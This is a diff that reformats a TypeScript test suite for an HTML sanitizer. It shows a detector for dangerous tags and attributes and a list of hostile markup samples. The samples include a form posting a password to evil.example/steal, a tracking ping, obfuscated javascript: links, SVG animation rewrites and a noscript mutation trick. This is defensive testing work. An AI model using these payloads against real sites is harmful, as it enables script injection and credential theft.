@@ -12,15 +12,22 @@ function dangerIn(root: Element): string[] {
   const found: string[] = [];
   for (const el of root.querySelectorAll("*")) {
     const tag = el.localName.toLowerCase();
-    if (["meta", "base", "link", "iframe", "frame", "object", "embed", "script", "template", "animate", "set"].includes(tag)) found.push(tag);
-    if (tag === "form" && /^https?:\/\/(?!localhost)/.test(el.getAttribute("action") ?? "")) found.push("form posting elsewhere");
+    if (
+      ["meta", "base", "link", "iframe", "frame", "object", "embed", "script", "template", "animate", "set"].includes(
+        tag,
+      )
+    )
+      found.push(tag);
+    if (tag === "form" && /^https?:\/\/(?!localhost)/.test(el.getAttribute("action") ?? ""))
+      found.push("form posting elsewhere");
     for (const attr of el.attributes) {
       const name = attr.name.toLowerCase();
       // eslint-disable-next-line no-control-regex
       const address = attr.value.replace(/[\u0000-\u0020]/g, "").toLowerCase();
       if (name.startsWith("on")) found.push(`${tag}[${name}]`);
       if (["formaction", "srcdoc", "ping"].includes(name)) found.push(`${tag}[${name}]`);
-      if (address.startsWith("javascript:") || address.startsWith("vbscript:")) found.push(`${tag}[${name}] script address`);
+      if (address.startsWith("javascript:") || address.startsWith("vbscript:"))
+        found.push(`${tag}[${name}] script address`);
       if (address.startsWith("data:") && !(tag === "img" && name === "src")) found.push(`${tag}[${name}] data address`);
     }
   }
@@ -42,18 +49,24 @@ const HOSTILE: [string, string][] = [
   ["an embed", '<embed src="https://evil.example/x.swf">'],
   ["a script", "<script>window.__ran = true</script>"],
   ["an SVG script", '<svg><script>window.__ran = true</script><circle r="2"/></svg>'],
-  ["a form posting elsewhere", '<form action="https://evil.example/steal" method="post"><input name="pwd"><button>Go</button></form>'],
+  [
+    "a form posting elsewhere",
+    '<form action="https://evil.example/steal" method="post"><input name="pwd"><button>Go</button></form>',
+  ],
   ["a form posting elsewhere, scheme-relative", '<form action="//evil.example/steal"><button>Go</button></form>'],
   ["a button with its own form address", '<form><button formaction="https://evil.example/">Go</button></form>'],
   ["a javascript: link", '<a class="x" href="javascript:window.__ran=true">tap</a>'],
   ["a javascript: link hidden by spaces and case", '<a href=" JaVa\tScRiPt:window.__ran=true">tap</a>'],
   ["a data: link", '<a href="data:text/html,<script>window.__ran=true</script>">tap</a>'],
   ["an SVG link to script", '<svg><a xlink:href="javascript:window.__ran=true"><text>tap</text></a></svg>'],
-  ["an SVG animation rewriting a link", '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>tap</text></a></svg>'],
+  [
+    "an SVG animation rewriting a link",
+    '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>tap</text></a></svg>',
+  ],
   ["an event attribute", '<img src="x.png" onerror="window.__ran=true" onload="window.__ran=true">'],
   ["an event attribute on a container", '<div onclick="window.__ran=true" onmouseover="window.__ran=true">hover</div>'],
   ["a template", "<template><script>window.__ran = true</script></template>"],
-  ["a noscript", "<noscript><p title=\"</noscript><img src=x onerror=window.__ran=true>\"></p></noscript>"],
+  ["a noscript", '<noscript><p title="</noscript><img src=x onerror=window.__ran=true>"></p></noscript>'],
   ["a ping", '<a href="/x" ping="https://evil.example/track">tap</a>'],
 ];
 
@@ -70,7 +83,8 @@ describe("service markup is placed without anything that navigates or runs", () 
     expect(row.dataset.id).toBe("7");
     expect(row.style.padding).toBe("4px");
 
-    for (const el of home.querySelectorAll("*")) el.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
+    for (const el of home.querySelectorAll("*"))
+      el.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
     await settle();
     expect((window as unknown as { __ran?: boolean }).__ran).toBeUndefined();
     expect(app.platform.calls.filter((c) => c.port === "pages.open")).toEqual([]);
